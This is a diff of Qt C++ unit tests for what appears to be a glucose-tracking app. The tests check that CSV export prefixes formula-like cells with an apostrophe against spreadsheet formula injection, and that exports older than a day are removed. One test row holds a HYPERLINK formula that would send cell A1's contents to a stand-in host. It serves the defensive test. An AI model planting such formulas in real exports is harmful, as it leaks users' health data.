@@ -196,6 +196,57 @@ private slots:
         QVERIFY(readFile(path).contains(",tab\there; semicolon\n"));
     }
 
+    // Free text that a spreadsheet would run as a formula gets one apostrophe in front, as
+    // Python's csv module reads it; unguardFormula gives back exactly the stored text, also for
+    // text that begins with apostrophes of its own.
+    void formulaCellsAreGuarded_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("cell");
+        QTest::newRow("equals") << "=HYPERLINK(\"https://x.example/?\"&A1,\"Open\")"
+                                << "'=HYPERLINK(\"https://x.example/?\"&A1;\"Open\")";
+        QTest::newRow("plus") << "+1 unit"
+                              << "'+1 unit";
+        QTest::newRow("minus") << "-2+3"
+                               << "'-2+3";
+        QTest::newRow("at") << "@SUM(A1:A2)"
+                            << "'@SUM(A1:A2)";
+        QTest::newRow("tab") << "\t=1"
+                             << "'\t=1";
+        QTest::newRow("carriage return") << "\r=1"
+                                         << "'\r=1";
+        QTest::newRow("apostrophe before a formula") << "'=1"
+                                                     << "''=1";
+        QTest::newRow("apostrophe before text") << "'quoted"
+                                                << "'quoted";
+        QTest::newRow("only apostrophes") << "''"
+                                          << "''";
+        QTest::newRow("formula sign later") << "a=b"
+                                            << "a=b";
+        QTest::newRow("space before") << " =1"
+                                      << " =1";
+        QTest::newRow("plain") << "Metformin"
+                               << "Metformin";
+    }
+    void formulaCellsAreGuarded()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, cell);
+        const QList<GlucoseReading> list { reading(100, local(2024, 8, 5, 12, 0),
+            { QStringLiteral("bedtime"), std::nullopt, std::nullopt, text, text }) };
+        bool written = false;
+        const QString path = exportCSV(list, GlucoseUnit::mgdL, m_calendar, &written);
+        QVERIFY(written);
+        const QJsonArray rows = pythonRows(path);
+        QCOMPARE(rows.size(), 2);
+        const QStringList row = strings(rows[1].toArray());
+        QCOMPARE(row[6], QString(cell).replace(QLatin1Char(';'), QLatin1Char(',')));
+        QCOMPARE(row[7], cell);
+        QCOMPARE(CsvWriter::unguardFormula(row[6]), text);
+        QCOMPARE(
+            CsvWriter::unguardFormula(row[7]), QString(text).replace(QLatin1Char(','), QLatin1Char(';')));
+    }
+
     // The cached date and time texts equal ICU's text for each reading, also over the repeated
     // hour of a daylight-saving change and across midnights.
     void cachedTextsMatchIcu()
@@ -237,6 +288,48 @@ private slots:
         QCOMPARE(selection.first().valueMgdl, 1.0); // a future reading is kept, newest first
         QCOMPARE(selection.last().valueMgdl, 3.0); // exactly at the cutoff is kept
         QCOMPARE(reportSelection(list, 30, m_calendar).size(), size_t(4));
+    }
+
+    // Exports last written more than a day ago are removed (the app asks at start and at quit);
+    // newer ones, other files and links stay.
+    void oldExportsAreRemoved()
+    {
+        bool written = false;
+        const QString report = exportCSV(QList<GlucoseReading> { reading(100, local(2024, 8, 9, 8, 0)) },
+            GlucoseUnit::mgdL, m_calendar, &written);
+        QVERIFY(written);
+        const QString all = exportAllCSV(QList<GlucoseReading> { reading(100, local(2024, 8, 9, 8, 0)) },
+            GlucoseUnit::mgdL, m_calendar, &written);
+        QVERIFY(written);
+        const QString folder = QFileInfo(report).path();
+        const QString other = folder + QStringLiteral("/notes.txt");
+        QFile otherFile(other);
+        QVERIFY(otherFile.open(QIODevice::WriteOnly));
+        otherFile.close();
+        QTemporaryDir elsewhere;
+        const QString target = elsewhere.filePath(QStringLiteral("keep.pdf"));
+        QFile keep(target);
+        QVERIFY(keep.open(QIODevice::WriteOnly));
+        keep.close();
+        const QString pdfLink = folder + QStringLiteral("/Tivanel-Report.pdf");
+        QVERIFY(QFile::link(target, pdfLink));
+
+        const QDateTime now = QDateTime::currentDateTimeUtc();
+        for (const QString &path : { report, other, target }) {
+            QFile file(path);
+            QVERIFY(file.open(QIODevice::ReadWrite));
+            QVERIFY(file.setFileTime(now.addSecs(-25 * 3600), QFileDevice::FileModificationTime));
+        }
+        QCOMPARE(ExportFiles::removeOld(now), 1);
+        QVERIFY(!QFileInfo::exists(report));
+        QVERIFY(QFileInfo::exists(all)); // written a moment ago
+        QVERIFY(QFileInfo::exists(other));
+        QVERIFY(QFileInfo::exists(target));
+        QCOMPARE(ExportFiles::removeOld(now.addSecs(25 * 3600)), 1);
+        QVERIFY(!QFileInfo::exists(all));
+        QVERIFY(QFileInfo(pdfLink).isSymLink());
+        QFile::remove(pdfLink);
+        QFile::remove(other);
     }
 
     void filesReplaceAndKeepApart()
